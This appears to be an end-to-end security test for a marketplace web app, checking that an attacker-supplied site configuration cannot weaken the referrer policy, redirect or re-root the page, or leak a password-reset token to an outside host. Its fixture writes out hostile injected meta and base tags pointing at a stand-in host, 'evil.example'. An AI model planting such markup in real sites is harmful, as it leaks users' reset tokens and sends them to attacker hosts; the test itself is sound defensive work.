import { mkdirSync } from 'node:fs';
import type { Browser, Request, Route } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, inject, it } from 'vitest';
import { byTestId, launchBrowser, openWatchedPage } from './browser';

// A site configuration written by an attacker: its verification snippet tries to loosen the
// page's referrer policy, send the page elsewhere and re-root its addresses, and its logo lives
// on the attacker's host. The page must keep its own policy, so that nothing outside learns the
// address (a reset token in its path included).
const OUTSIDE = 'https://evil.example';
const HOSTILE_VERIFICATION =
  '<meta name="referrer" content="unsafe-url">' +
  `<meta http-equiv="refresh" content="30;url=${OUTSIDE}/">` +
  `<base href="${OUTSIDE}/">` +
  '<meta name="google-site-verification" content="tok_hostile-1">';
const SECRET_PATH = '/reset-password/tok-reset-7f3a9c';
const PIXEL = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==',
  'base64',
);

let browser: Browser;

beforeAll(async () => {
  browser = await launchBrowser();
  mkdirSync('e2e/screenshots', { recursive: true });
});
afterAll(async () => {
  await browser?.close();
});

// The sandbox's own web configuration of the site, with the attacker's values laid over it.
async function hostileConfiguration(route: Route) {
  const response = await route.fetch();
  const config = (await response.json()) as Record<string, Record<string, unknown> | undefined>;
  await route.fulfill({
    response,
    json: {
      ...config,
      seo: { ...config.seo, webmasterTools: HOSTILE_VERIFICATION },
      images: { ...config.images, websiteLogoUrl: `${OUTSIDE}/logo.png` },
    },
  });
}

describe('the marketplace web app under a hostile site configuration', () => {
  it('keeps its referrer policy, and no outside request learns its path', async () => {
    const watched = await openWatchedPage(browser, 1280, 800);
    const { page } = watched;
    const appUrl = inject('appUrls').SAVORLY;
    const appOrigin = new URL(appUrl).origin;
    const outside: { url: string; referer: string | undefined }[] = [];
    await page.route(/\/api\/files\/init\/config\//, hostileConfiguration);
    await page.route(`${OUTSIDE}/**`, (route) =>
      route.fulfill({ status: 200, contentType: 'image/png', body: PIXEL }),
    );
    page.on('request', (request: Request) => {
      if (new URL(request.url()).origin !== appOrigin) {
        outside.push({ url: request.url(), referer: request.headers().referer });
      }
    });

    await page.goto(`${appUrl}${SECRET_PATH}`);
    await page.locator(byTestId('AK_app_navigation_COMPLETED')).waitFor();
    // The head writer ran: the verification tag of the configuration is there.
    await page.locator('meta[name="google-site-verification"]').waitFor({ state: 'attached' });
    // A request of the page's own to the outside, as any script or image of it would make.
    await page.evaluate(async (url) => {
      await fetch(url, { mode: 'no-cors' });
    }, `${OUTSIDE}/probe`);
    await page.screenshot({ path: 'e2e/screenshots/savorly-hostile-site.png' });

    const head = await page.evaluate(() => ({
      referrer: [...document.querySelectorAll('meta[name="referrer"]')].map((meta) =>
        meta.getAttribute('content'),
      ),
      verification: [...document.querySelectorAll('meta[name="google-site-verification"]')].map(
        (meta) => meta.getAttribute('content'),
      ),
      refresh: document.querySelectorAll('meta[http-equiv]').length,
      base: document.querySelectorAll('base').length,
    }));
    expect(head).toEqual({
      referrer: ['strict-origin-when-cross-origin'],
      verification: ['tok_hostile-1'],
      refresh: 0,
      base: 0,
    });
    expect(new URL(page.url()).pathname).toBe(SECRET_PATH);

    expect(outside.map((request) => request.url)).toContain(`${OUTSIDE}/probe`);
    for (const request of outside) {
      // The origin at most: never the path, so never the token in it.
      expect([undefined, `${appOrigin}/`]).toContain(request.referer);
    }
    expect(watched.problems).toEqual([]);
    await page.context().close();
  });
});
